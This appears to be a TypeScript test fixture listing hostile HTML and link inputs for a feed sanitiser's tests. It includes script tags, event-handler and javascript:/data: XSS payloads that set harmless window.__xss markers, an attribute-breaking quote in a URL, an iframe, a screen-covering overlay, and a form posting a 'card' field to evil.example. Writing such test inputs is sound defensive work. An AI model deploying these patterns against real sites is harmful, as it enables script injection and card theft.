/**
 * Markup a careless or hostile editor could put into a server text: each piece would run
 * code, leave a live attribute or link, send a form, frame another site, cover the screen
 * or break the layout if it reached the page unsanitised.
 */
export const hostileHtml = {
  script: '<script>window.__xss=21</script>',
  eventAttribute: '<img src="x" onerror="window.__xss=22" alt="">',
  javascriptLink: '<a href="javascript:window.__xss=23">Open the offer</a>',
  relativeLink: '<a href="../settings">Change your settings</a>',
  dataLink: '<a href="data:text/html,&lt;script&gt;parent.__xss=24&lt;/script&gt;">Voucher</a>',
  form: '<form action="https://evil.example/collect"><input name="card"><button>Claim</button></form>',
  iframe: '<iframe src="https://evil.example/"></iframe>',
  svg: '<svg onload="window.__xss=25"><circle r="4"></circle></svg>',
  overlay:
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00">Win</div>',
  entities: 'Caf&eacute; &amp; Bar &lt;b&gt;not bold&lt;/b&gt; &quot;quoted&quot;',
  longWord: `Prize${'a'.repeat(160)}wonderful`,
  webLink: '<a href="https://example.org/offers">our offers</a>',
} as const;

/** Every hostile piece in one text, around a plain sentence a reader should still see. */
export function hostileText(plain: string): string {
  return `${plain} ${Object.values(hostileHtml).join(' ')}`;
}

/**
 * Pieces aimed at the feed's link making: an address whose quote would close an attribute
 * written around it, addresses already inside a link or a tag that must not be wrapped again,
 * and link schemes that must never become tappable.
 */
export const hostileLinks = {
  quoteInAddress: 'Tickets at https://example.org/t"onmouseover="window.__xss=31"x today',
  addressInLink: '<a href="https://example.org/entries">https://example.org/entries</a>',
  addressInTag: '<span title="https://example.org/title">a titled word</span>',
  javascriptText: 'javascript:window.__xss=32',
  entityAddress: 'https://example.org/a?x=1&amp;y=&lt;b&gt;',
} as const;

/** Every hostile piece, the link ones included, around a plain sentence. */
export function hostileFeedText(plain: string): string {
  return `${hostileText(plain)} ${Object.values(hostileLinks).join(' ')}`;
}
